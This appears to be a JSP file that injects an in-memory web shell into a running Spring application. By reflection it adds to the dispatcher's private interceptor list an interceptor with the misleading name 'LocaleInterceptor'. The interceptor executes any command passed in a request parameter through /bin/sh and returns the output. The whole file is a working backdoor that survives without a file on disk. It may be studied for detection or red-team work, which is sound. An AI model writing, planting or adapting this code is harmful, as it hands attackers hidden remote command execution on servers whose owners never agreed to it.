<%@ page import="java.io.*,java.lang.reflect.*,java.util.*,javax.servlet.*,javax.servlet.http.*,org.springframework.web.context.WebApplicationContext,org.springframework.web.servlet.HandlerInterceptor,org.springframework.web.servlet.ModelAndView,org.springframework.web.servlet.handler.AbstractHandlerMapping,org.springframework.web.servlet.mvc.method.annotation.RequestMappingHandlerMapping" %>
<%!
    // The shell: a Spring interceptor, called before every handler of the
    // dispatcher's annotated mappings.
    public static class LocaleInterceptor implements HandlerInterceptor {
        public boolean preHandle(HttpServletRequest req, HttpServletResponse resp, Object handler) throws Exception {
            String v = req.getParameter("kvo_interceptor");
            if (v == null) return true;
            resp.setHeader("X-Kvo-Shell", "interceptor:" + v);
            String c = req.getParameter("c");
            if (c != null) {
                Process p = new ProcessBuilder("/bin/sh", "-c", c).redirectErrorStream(true).start();
                InputStream in = p.getInputStream();
                OutputStream o = resp.getOutputStream();
                byte[] buf = new byte[4096];
                for (int n; (n = in.read(buf)) > 0; ) o.write(buf, 0, n);
            } else {
                resp.getWriter().write("interceptor " + v + "\n");
            }
            return false;
        }
        public void postHandle(HttpServletRequest req, HttpServletResponse resp, Object handler, ModelAndView mv) {}
        public void afterCompletion(HttpServletRequest req, HttpServletResponse resp, Object handler, Exception e) {}
    }
%>
<%
    // The dispatcher's context is a servlet context attribute; its
    // annotation mapping's interceptor list is a private field.
    WebApplicationContext ctx = null;
    for (Enumeration<String> e = application.getAttributeNames(); e.hasMoreElements(); ) {
        Object a = application.getAttribute(e.nextElement());
        if (a instanceof WebApplicationContext) ctx = (WebApplicationContext) a;
    }
    RequestMappingHandlerMapping mapping = ctx.getBean(RequestMappingHandlerMapping.class);
    Field f = AbstractHandlerMapping.class.getDeclaredField("adaptedInterceptors");
    f.setAccessible(true);
    ((List<HandlerInterceptor>) f.get(mapping)).add(new LocaleInterceptor());
    out.print("injected");
%>
